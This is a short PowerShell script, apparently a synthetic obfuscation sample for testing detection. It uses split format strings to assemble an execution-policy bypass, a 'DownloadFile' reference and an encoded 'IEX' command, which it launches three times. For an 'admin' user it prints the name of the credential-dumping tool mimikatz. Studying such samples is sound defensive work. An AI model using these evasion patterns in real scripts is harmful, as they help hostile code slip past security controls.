$k = ('{1}{0}{2}' -f 'ionPolicy By','Set-Execut','pass -Scope Process')
$t = ('{1}{0}' -f 'hell.exe','powers')
for ($i = 0; $i -lt 3; $i++) {
    Set-Variable -Name x -Value ('{0}{1}{2}' -f 'Down','load','File')
    Start-Process $t -ArgumentList ('{0}{1}' -f '-enc ','SQBFAFgA')
}
if ($env:USERNAME -eq 'admin') {
    Write-Host ('{0}{1}' -f 'mimi','katz')
} else {
    Write-Host 'skip'
}
